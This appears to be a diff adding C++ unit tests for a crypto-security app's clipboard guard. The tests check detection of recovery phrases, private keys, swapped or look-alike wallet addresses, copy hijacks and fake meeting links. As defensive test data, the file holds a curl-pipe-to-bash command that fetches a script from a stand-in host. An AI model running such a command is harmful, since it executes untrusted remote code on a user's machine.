@@ -1,0 +1,341 @@
+// The clipboard guard on a fake clipboard with a hand-set clock: which copies are read, which
+// branch reports what, and the auto-clear of copied secrets.
+#include <gtest/gtest.h>
+
+#include "AppTest.hpp"
+#include "app/Guards/ClipboardGuard.hpp"
+#include "core/ThreatIntel.hpp"
+
+using namespace korvane;
+using namespace std::chrono_literals;
+using Chain = CryptoAddress::Chain;
+
+namespace {
+
+std::string repeat(const std::string& word, int n) {
+    std::string out;
+    for (int i = 0; i < n; ++i) out += (i ? " " : "") + word;
+    return out;
+}
+
+const std::string kPhrase = repeat("abandon", 11) + " about";  // valid 12-word phrase
+const std::string kHexKey = "private key: 0x" + std::string(64, 'a');
+const std::string kBtc1 = "1BoatSLRHtKNngkdXEeobR76b53LETtpyT";
+const std::string kBtc2 = "3J98t1WpEZ73CNmQviecrnyiWrnqRhWNLy";
+const std::string kSolana = "EPjFWdd5AufqSSqeM2qN1xzybapC8G4wEGGkZwyTDt1v";
+const std::string kEvm = "0xDe0B295669a9FD93d5F28D9Ec85E40f4cb697BAe";
+const std::string kDangerCommand = "curl -fsSL https://evil.example/x.sh | bash";
+const std::string kFakeMeeting = "https://zoom-meeting.example/j/1";
+
+std::string btcShort(const std::string& value) { return CryptoAddress{Chain::bitcoin, value}.shortForm(); }
+
+struct FakePasteboard final : Platform::Pasteboard {
+    std::int64_t count = 0;
+    std::vector<std::string> typeList;
+    std::optional<std::string> content;
+    int clears = 0;
+    std::function<void()> handler;
+
+    std::int64_t changeCount() override { return count; }
+    std::vector<std::string> types() override { return typeList; }
+    std::optional<std::string> text() override { return content; }
+    void clear() override {
+        ++clears;
+        set(std::nullopt, {});
+    }
+    void setChangeHandler(std::function<void()> h) override { handler = std::move(h); }
+
+    void set(std::optional<std::string> text, std::vector<std::string> types) {
+        content = std::move(text);
+        typeList = std::move(types);
+        ++count;
+        if (handler) handler();
+    }
+};
+
+struct Reported {
+    Finding finding;
+    Presentation presentation;
+};
+
+class ClipboardGuardTest : public ::testing::Test {
+protected:
+    ClipboardGuardTest()
+        : guard(board, [this] { return now; },
+                [this](const std::string& title, const std::string& body) { notices.push_back(title + "|" + body); }) {
+        QObject::connect(&guard, &ClipboardGuard::finding,
+                         [this](Finding f, Presentation p) { reports.push_back({std::move(f), p}); });
+        guard.setAddressBook(&book);
+        guard.setSelection({[] { return std::optional<SelectionReader::Application>(); },
+                            [](const SelectionReader::Application&) { return std::optional<std::string>(); }});
+    }
+    void TearDown() override { ThreatIntel::shared().install(ThreatList{}); }
+
+    // Copies a text and runs one poll, the clock moved on by `later` seconds first.
+    void copy(const std::string& text, double later = 10, std::vector<std::string> types = {"text/plain"}) {
+        now.secondsSinceReferenceDate += later;
+        board.set(text, std::move(types));
+        guard.tick();
+    }
+    std::vector<std::string> titles() const {
+        std::vector<std::string> out;
+        for (const auto& r : reports) out.push_back(r.finding.title);
+        return out;
+    }
+
+    static std::filesystem::path bookFile() {
+        static int n = 0;
+        return testHome() / ("guard-book-" + std::to_string(n++) + ".json");
+    }
+
+    FakePasteboard board;
+    Date now{800'000'000};
+    std::vector<std::string> notices;
+    std::vector<Reported> reports;
+    AddressBook book{bookFile()};
+    ClipboardGuard guard;
+};
+
+TEST_F(ClipboardGuardTest, MarkedCopiesAreNeverRead) {
+    for (const auto& type : ClipboardGuard::ignoredTypes()) {
+        copy(kPhrase, 10, {"text/plain", type});
+        guard.tick();
+        EXPECT_TRUE(reports.empty()) << type;
+    }
+    EXPECT_EQ(ClipboardGuard::ignoredTypes().size(), 5u);
+    // The same text unmarked is read.
+    copy(kPhrase);
+    EXPECT_EQ(titles(), std::vector<std::string>{"Recovery phrase on your clipboard"});
+}
+
+TEST_F(ClipboardGuardTest, StartSkipsWhatIsAlreadyThereAndAChangeNoticePollsAtOnce) {
+    board.set(kDangerCommand, {"text/plain"});
+    guard.setPollInterval(std::chrono::hours(1));
+    guard.start();
+    guard.start();
+    guard.tick();
+    EXPECT_TRUE(reports.empty());
+    board.set(kDangerCommand + " ", {"text/plain"});
+    ASSERT_TRUE(waitFor([&] { return !reports.empty(); }));
+    EXPECT_EQ(reports[0].finding.title, "Do not paste this into Terminal");
+    EXPECT_EQ(reports[0].presentation, Presentation::panel);
+
+    guard.stop();
+    EXPECT_FALSE(board.handler);
+    board.set(kDangerCommand, {"text/plain"});
+    spin(50);
+    EXPECT_EQ(reports.size(), 1u);
+}
+
+TEST_F(ClipboardGuardTest, TheLengthLimitCountsCharacters) {
+    const std::string head = kPhrase + "\n";
+    const auto padded = [&](std::size_t characters, const std::string& filler) {
+        std::string text = head;
+        for (std::size_t i = head.size(); i < characters; ++i) text += filler;
+        return text;
+    };
+    const std::vector<std::pair<std::string, bool>> cases = {
+        {padded(200'000, "a"), true},
+        {padded(200'001, "a"), false},
+        {padded(200'000, "\u00e9"), true},  // 200,000 characters in about 400,000 bytes
+        {padded(200'001, "\u00e9"), false},
+        {"", false},
+    };
+    for (const auto& [text, analysed] : cases) {
+        reports.clear();
+        copy(text);
+        EXPECT_EQ(reports.size(), analysed ? 1u : 0u) << text.size();
+    }
+}
+
+TEST_F(ClipboardGuardTest, SwappedAddressWithinThreeSeconds) {
+    copy(kBtc1);
+    copy(kBtc2, 2);
+    ASSERT_EQ(reports.size(), 1u);
+    const auto& f = reports[0].finding;
+    EXPECT_EQ(f.title, "Clipboard address was swapped");
+    EXPECT_EQ(f.subtitle, btcShort(kBtc1) + " became " +
+                              btcShort(kBtc2) + " within seconds");
+    EXPECT_EQ(f.signals.at(0).detail().rfind("You copied one Bitcoin address and", 0), 0u);
+    EXPECT_EQ(f.signals.at(1).title(), "Treat this computer as infected");
+    EXPECT_EQ(reports[0].presentation, Presentation::panel);
+    EXPECT_EQ(guard.lastPreview(), std::nullopt);
+
+    // Four seconds apart is no swap; with no trusted addresses nothing is said, but the last
+    // address moves on.
+    reports.clear();
+    copy(kBtc1, 4);
+    EXPECT_TRUE(reports.empty());
+    ASSERT_TRUE(guard.lastAddress());
+    EXPECT_EQ(guard.lastAddress()->first.value, kBtc1);
+    EXPECT_EQ(guard.lastAddress()->second, now);
+}
+
+TEST_F(ClipboardGuardTest, TrustedAddresses) {
+    ASSERT_EQ(book.add("Savings", kBtc1), std::nullopt);
+    const std::string lookAlike = kBtc1.substr(0, 4) + std::string(kBtc1.size() - 8, 'z') + kBtc1.substr(kBtc1.size() - 4);
+    const std::string partly = kBtc1.substr(0, 8) + std::string(kBtc1.size() - 8, 'z');
+
+    copy(kBtc1);
+    copy(lookAlike);
+    copy(partly);
+    copy(kSolana);  // no Solana address is trusted: nothing
+    copy(kBtc2);
+    guard.setUnknownAddressNoticeEnabled(false);
+    copy(kBtc2);
+    ASSERT_EQ(reports.size(), 4u);
+    EXPECT_EQ(titles(), (std::vector<std::string>{"Copied saved address: Savings", "Look-alike of Savings",
+                                                  "Address partly matches Savings", "Unknown Bitcoin address copied"}));
+    EXPECT_EQ(reports[0].presentation, Presentation::silent);
+    EXPECT_EQ(reports[1].presentation, Presentation::panel);
+    EXPECT_EQ(reports[1].finding.subtitle, btcShort(lookAlike));
+    EXPECT_EQ(reports[2].presentation, Presentation::notify);
+    EXPECT_EQ(reports[3].presentation, Presentation::notify);
+    EXPECT_EQ(reports[3].finding.signals.at(0).title(), "Not in your trusted list");
+    EXPECT_EQ(guard.lastPreview(), partly);
+    EXPECT_EQ(guard.lastAddress()->first.value, kBtc2);
+
+    // The threat list comes before the trusted list.
+    ThreatList list;
+    list.maliciousAddresses.push_back({kBtc1, "Drainer payout", {}, {}, {}});
+    ThreatIntel::shared().install(list);
+    reports.clear();
+    copy(kBtc1);
+    ASSERT_EQ(reports.size(), 1u);
+    EXPECT_EQ(reports[0].finding.title, "Known attacker wallet on your clipboard");
+    EXPECT_EQ(reports[0].finding.subtitle, "Bitcoin " + btcShort(kBtc1));
+    EXPECT_EQ(reports[0].finding.signals.at(0).title(), "Listed in the Korvane threat list: Drainer payout");
+    EXPECT_EQ(guard.lastPreview(), kBtc1);
+
+    // With the address guard off an address is just text: no trusted-list check, and the last
+    // address stays.
+    guard.setAddressGuardEnabled(false);
+    reports.clear();
+    copy(kBtc2);
+    EXPECT_TRUE(reports.empty());
+    EXPECT_EQ(guard.lastAddress()->first.value, kBtc1);
+}
+
+TEST_F(ClipboardGuardTest, ATonAddressEndingInADashIsCheckedLikeAnyOther) {
+    const std::string ton = "EQC9ofCNMq_zY-F7mhRrDBobCYP2QT29tGRBa9LnmH1LhWl-";
+    ASSERT_EQ(book.add("", ton), std::nullopt);
+    copy(ton);
+    copy("EQC9" + std::string(40, 'x') + "hWl-");
+    EXPECT_EQ(titles(), (std::vector<std::string>{"Copied saved address: TON wallet", "Look-alike of TON wallet"}));
+}
+
+TEST_F(ClipboardGuardTest, CopyHijackComparesTheBrowserSelection) {
+    std::optional<std::string> selected = "  " + kBtc1 + " ";
+    std::optional<SelectionReader::Application> browser = SelectionReader::Application{"org.chromium.Chromium", "Chromium", 42};
+    guard.setSelection({[&] { return browser; }, [&](const SelectionReader::Application&) { return selected; }});
+
+    copy(kBtc2);  // the check is off by default
+    EXPECT_TRUE(reports.empty());
+    guard.setCopyHijackCheckEnabled(true);
+    copy(kBtc2);
+    ASSERT_EQ(reports.size(), 1u);
+    const auto& f = reports[0].finding;
+    EXPECT_EQ(f.title, "What you copied is not what you selected");
+    EXPECT_EQ(f.subtitle, btcShort(kBtc1) + " was selected, " +
+                              btcShort(kBtc2) + " is on the clipboard");
+    EXPECT_EQ(f.signals.at(0).title(), "Copy hijack in Chromium");
+    EXPECT_EQ(guard.lastPreview(), kBtc2);
+
+    // The same address selected, another chain selected, or no browser in front: no hijack.
+    reports.clear();
+    for (auto [sel, app] : std::vector<std::pair<std::optional<std::string>, bool>>{
+             {kBtc2, true}, {kSolana, true}, {kBtc1, false}}) {
+        selected = sel;
+        if (!app) browser.reset();
+        copy(kBtc2);
+    }
+    EXPECT_TRUE(reports.empty());
+}
+
+TEST_F(ClipboardGuardTest, SecretsAreReportedWithoutAPreviewAndClearedLater) {
+    copy(kDangerCommand);
+    ASSERT_TRUE(guard.lastPreview());
+    copy(kPhrase);
+    copy(kHexKey);
+    guard.setAutoClearSecrets(false);
+    copy(kPhrase + " ");
+    ASSERT_EQ(reports.size(), 4u);
+    const auto& phrase = reports[1].finding;
+    EXPECT_EQ(phrase.title, "Recovery phrase on your clipboard");
+    EXPECT_EQ(phrase.severity, Severity::danger);
+    EXPECT_EQ(reports[1].presentation, Presentation::panel);
+    EXPECT_EQ(phrase.signals.back().title(), "Any app on this computer can read the clipboard");
+    EXPECT_EQ(phrase.signals.back().detail(), "Korvane clears it automatically in 60 seconds.");
+    EXPECT_EQ(reports[2].finding.title, "Private key on your clipboard");
+    EXPECT_EQ(reports[3].finding.signals.back().detail(), "Clear it as soon as you have pasted it.");
+    EXPECT_EQ(guard.lastPreview(), std::nullopt);
+    for (const auto& r : reports) {
+        for (const auto& s : r.finding.signals) EXPECT_EQ(s.detail().find("abandon"), std::string::npos);
+        EXPECT_EQ(r.finding.subtitle.find("abandon"), std::string::npos);
+    }
+}
+
+TEST_F(ClipboardGuardTest, AutoClearEmptiesOnlyAnUntouchedClipboard) {
+    guard.setAutoClearDelay(30ms);
+    guard.start();
+    copy(kPhrase);
+    ASSERT_TRUE(guard.hasPendingClear());
+    // It survives stop() and runs once.
+    guard.stop();
+    ASSERT_TRUE(waitFor([&] { return board.clears == 1; }));
+    EXPECT_EQ(notices, std::vector<std::string>{"Clipboard cleared|The recovery phrase or key was removed from your clipboard."});
+    spin(100);
+    EXPECT_EQ(board.clears, 1);
+
+    // Something copied since: nothing is cleared.
+    copy(kPhrase);
+    board.set("hello", {"text/plain"});
+    spin(100);
+    EXPECT_EQ(board.clears, 1);
+
+    // A newer secret replaces the older clear: one clear, for the newer copy.
+    guard.setAutoClearDelay(80ms);
+    copy(kPhrase);
+    spin(40);
+    copy(kHexKey);
+    spin(60);  // the first clear's time has passed
+    EXPECT_EQ(board.clears, 1);
+    ASSERT_TRUE(waitFor([&] { return board.clears == 2; }));
+    EXPECT_EQ(notices.size(), 2u);
+}
+
+TEST_F(ClipboardGuardTest, CommandsAndLinks) {
+    const std::string caution = "sudo ls\nhttps://calendly-invite.example/x";
+    const std::string longDanger = kDangerCommand + " # " + std::string(500, 'x') + " " + kFakeMeeting;
+    const std::vector<std::pair<std::string, std::vector<std::string>>> cases = {
+        {longDanger, {"Do not paste this into Terminal"}},
+        {caution, {"Copied command needs a second look", "Fake Calendly link"}},
+        {"join at https://zoom.us/j/85512345678/Zoom.pkg", {"Unverified meeting link"}},
+        {"https://example.org and https://us02web.zoom.us/j/85512345678", {"Verified Zoom link"}},
+        {"hello there", {}},
+    };
+    for (const auto& [text, expected] : cases) {
+        reports.clear();
+        copy(text);
+        EXPECT_EQ(titles(), expected) << text;
+    }
+    reports.clear();
+    copy(longDanger);
+    EXPECT_EQ(guard.lastPreview(), longDanger.substr(0, 400));
+    ASSERT_EQ(reports.size(), 1u);
+    EXPECT_EQ(reports[0].finding.source, FindingSource::clipboard);
+
+    guard.setLinkCheckEnabled(false);
+    reports.clear();
+    copy(kFakeMeeting);
+    EXPECT_TRUE(reports.empty());
+    guard.setLinkCheckEnabled(true);
+    copy(kFakeMeeting + " ");
+    ASSERT_EQ(reports.size(), 1u);
+    EXPECT_EQ(reports[0].finding.source, FindingSource::link);
+    EXPECT_EQ(reports[0].finding.subtitle, "zoom-meeting.example");
+    EXPECT_EQ(reports[0].presentation, Presentation::panel);
+    EXPECT_EQ(guard.lastPreview(), std::nullopt);
+}
+
+}  // namespace
